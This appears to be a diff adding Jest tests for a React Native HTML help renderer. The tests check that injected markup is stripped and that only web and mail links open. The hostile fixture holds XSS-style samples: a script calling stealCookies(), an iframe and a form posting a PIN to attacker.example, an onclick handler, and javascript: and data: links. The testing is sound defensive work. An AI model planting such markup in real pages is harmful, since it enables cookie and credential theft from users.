@@ -1,0 +1,63 @@
+import { fireEvent, screen } from '@testing-library/react-native';
+import { Linking } from 'react-native';
+
+import { renderWithProviders } from '@/testing/renderWithProviders';
+
+import { Html } from './Html';
+import { HtmlHelp } from './HtmlHelp';
+
+const hostileHelp = [
+  '<p>Safe text</p>',
+  '<script>stealCookies()</script>',
+  '<iframe src="https://attacker.example/frame"></iframe>',
+  '<p onclick="stealClick()">Tap me</p>',
+  '<form action="https://attacker.example/post"><input name="pin" value="secret"></form>',
+  '<p><a href="javascript:stealLink()">Script link</a></p>',
+  '<p><a href="data:text/html,boom">Data link</a></p>',
+  '<p><a href="https://example.org/guide">Web link</a> <a href="mailto:help@example.org">Mail link</a></p>',
+].join('');
+
+describe('HtmlHelp with a hostile help text', () => {
+  let openURL: jest.SpyInstance;
+  beforeEach(() => {
+    openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+  });
+  afterEach(() => openURL.mockRestore());
+
+  it('draws the text but no script, frame, form or event handler', async () => {
+    await renderWithProviders(<HtmlHelp content={hostileHelp} />);
+    expect(screen.getByText('Safe text')).toBeOnTheScreen();
+    expect(screen.getByText('Tap me')).toBeOnTheScreen();
+    const drawn = JSON.stringify(screen.toJSON());
+    for (const trace of ['stealCookies', 'attacker.example', 'stealClick', 'onclick', 'secret', 'stealLink']) {
+      expect(drawn).not.toContain(trace);
+    }
+  });
+
+  // The allow-list of the link opener: web and mail links open, every other scheme does nothing.
+  it.each([
+    ['Script link', undefined],
+    ['Data link', undefined],
+    ['Web link', 'https://example.org/guide'],
+    ['Mail link', 'mailto:help@example.org'],
+  ])('a tap on "%s" opens %s', async (link, opened) => {
+    await renderWithProviders(<HtmlHelp content={hostileHelp} />);
+    await fireEvent.press(screen.getByText(link));
+    expect(openURL.mock.calls).toEqual(opened === undefined ? [] : [[opened]]);
+  });
+
+  it('takes a default text colour from its caller, as the About screen sets white', async () => {
+    await renderWithProviders(<HtmlHelp content="<p>About text</p>" baseStyle={{ color: 'white' }} />);
+    expect(screen.getByText('About text')).toHaveStyle({ color: 'white', fontSize: 14 });
+  });
+});
+
+describe('Html', () => {
+  it('centres a "center p1" paragraph 50 in from both sides and draws its bold value larger', async () => {
+    await renderWithProviders(<Html content='<p class="center p1">Prevalence<br/><br/><b>0.25</b></p>' />);
+    const value = screen.getByText('0.25');
+    expect(value).toHaveStyle({ fontSize: 20, fontWeight: 'bold' });
+    expect(screen.getByText(/Prevalence/)).toHaveStyle({ fontSize: 16, textAlign: 'center' });
+    expect(JSON.stringify(screen.toJSON())).toMatch(/"marginLeft":50.*"marginRight":50|"marginRight":50.*"marginLeft":50/);
+  });
+});
